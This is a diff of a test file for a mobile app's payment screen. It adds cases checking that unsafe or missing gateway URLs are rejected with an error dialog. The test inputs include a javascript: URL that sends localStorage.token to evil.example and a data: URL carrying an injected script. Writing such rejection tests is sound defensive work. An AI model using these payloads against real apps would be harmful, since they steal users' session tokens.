@@ -61,7 +61,7 @@ beforeEach(() => {
 describe('PaymentScreen', () => {
   it('loads the form page with scripts and no base address', () => {
     renderPage({});
-    expect(webView?.isJavaScriptEnabled).toBe(true);
+    expect(webView?.purpose).toBe('payment');
     expect(webView?.source).toEqual({ html: expect.stringContaining('action="https://gw/pay"') });
   });
 
@@ -102,5 +102,31 @@ describe('PaymentScreen', () => {
     expect(jumpTo).toHaveBeenCalledWith('orderDetail', { orderId: 41, key: 1234 });
     if (reloadsList) expect(getOrders).toHaveBeenCalledWith({ status: 7, startDate: '2026-01-01', endDate: '2026-02-01' });
     else expect(getOrders).not.toHaveBeenCalled();
+  });
+
+  it.each([
+    ['a script address', { url: 'javascript:fetch("//evil.example/?t="+localStorage.token)' }],
+    ['a data address', { url: 'data:text/html,<script>parent.alert(1)</script>' }],
+    ['a relative address', { url: '/gateway/pay' }],
+    ['no address', { url: undefined }],
+  ])('for %s builds no page, shows the failure message once and closes', (_case, params) => {
+    renderPage({ isCheckout: true, ...params });
+    expect(webView).toBeUndefined();
+    expect(showDialog).toHaveBeenCalledTimes(1);
+    expect(showDialog).toHaveBeenCalledWith('Error', 'Something went wrong. Please try again.', [expect.objectContaining({ text: 'Ok' })], {
+      cancelable: true,
+    });
+    expect(goBack).toHaveBeenCalledTimes(1);
+    expect(jumpTo).not.toHaveBeenCalled();
+  });
+
+  it.each([
+    ['an https gateway', 'https://gw/pay'],
+    ['an http gateway beside the http development API', 'http://localhost:8080/gateway/pay'],
+  ])('builds the page for %s and stays', (_case, url) => {
+    renderPage({ url });
+    expect(webView?.source).toEqual({ html: expect.stringContaining(`action="${url}"`) });
+    expect(showDialog).not.toHaveBeenCalled();
+    expect(goBack).not.toHaveBeenCalled();
   });
 });
